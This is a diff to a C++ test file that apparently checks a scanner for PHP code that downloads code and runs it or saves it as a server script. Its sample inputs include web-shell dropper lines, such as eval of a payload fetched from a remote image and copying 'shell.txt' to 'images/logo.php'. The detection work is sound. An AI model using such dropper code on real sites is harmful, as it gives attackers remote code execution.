@@ -207,6 +207,34 @@ TEST(RequestSink, FindsRunnersBehindCallablesObjectsAndDroppedFiles) {
     for (const SinkCase& c : silent) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
 }
 
+// Code fetched from a fixed address and run, or saved where the server runs it.
+TEST(RequestSink, FindsDownloadedCodeRunOrSavedAsAScript) {
+    const SinkCase cases[] = {
+        {"<?php eval(trim(substr(file_get_contents('http://example.org/i.gif'), 2048)));", "downloaded code"},
+        {"<?php function get($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1);\n"
+         "return curl_exec($c); }\n$t = get('https://example.org/s.txt');\n"
+         "$f = fopen($_SERVER['DOCUMENT_ROOT'] . '/wp-inc.php', 'w'); fwrite($f, $t);",
+         "downloaded script"},
+        {"<?php $name = 'up.php'; $d = getcwd(); $body = file_get_contents('https://example.org/raw/x');\n"
+         "$h = fopen(\"$d/$name\", 'w'); fwrite($h, $body);",
+         "downloaded script"},
+        {"<?php $c = curl_init(); curl_setopt($c, CURLOPT_URL, 'https://example.org/a');\n"
+         "file_put_contents(__DIR__ . '/cache.phtml', curl_exec($c));",
+         "downloaded script"},
+        {"<?php copy('http://example.org/shell.txt', 'images/logo.php');", "downloaded script"},
+    };
+    for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
+
+    const SinkCase silent[] = {
+        {"<?php $zip = file_get_contents('https://example.org/plugin.zip'); file_put_contents($tmp . '/p.zip', $zip);", ""},
+        {"<?php $feed = file_get_contents('https://example.org/feed.xml'); $h = fopen('cache/feed.php', 'r'); fwrite($out, $feed);", ""},
+        {"<?php $tpl = file_get_contents(__DIR__ . '/view.tpl'); eval('?>' . $tpl);", ""},
+        {"<?php copy($source, 'backup/index.php');", ""},
+        {"<?php $n = strlen(file_get_contents('https://example.org/')); file_put_contents('size.php', $n > 1);", ""},
+    };
+    for (const SinkCase& c : silent) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
+}
+
 TEST(RequestSink, OrdinaryApplicationCodeStaysSilent) {
     const SinkCase cases[] = {
         // request data checked against a whitelist or reduced to a number or a truth value
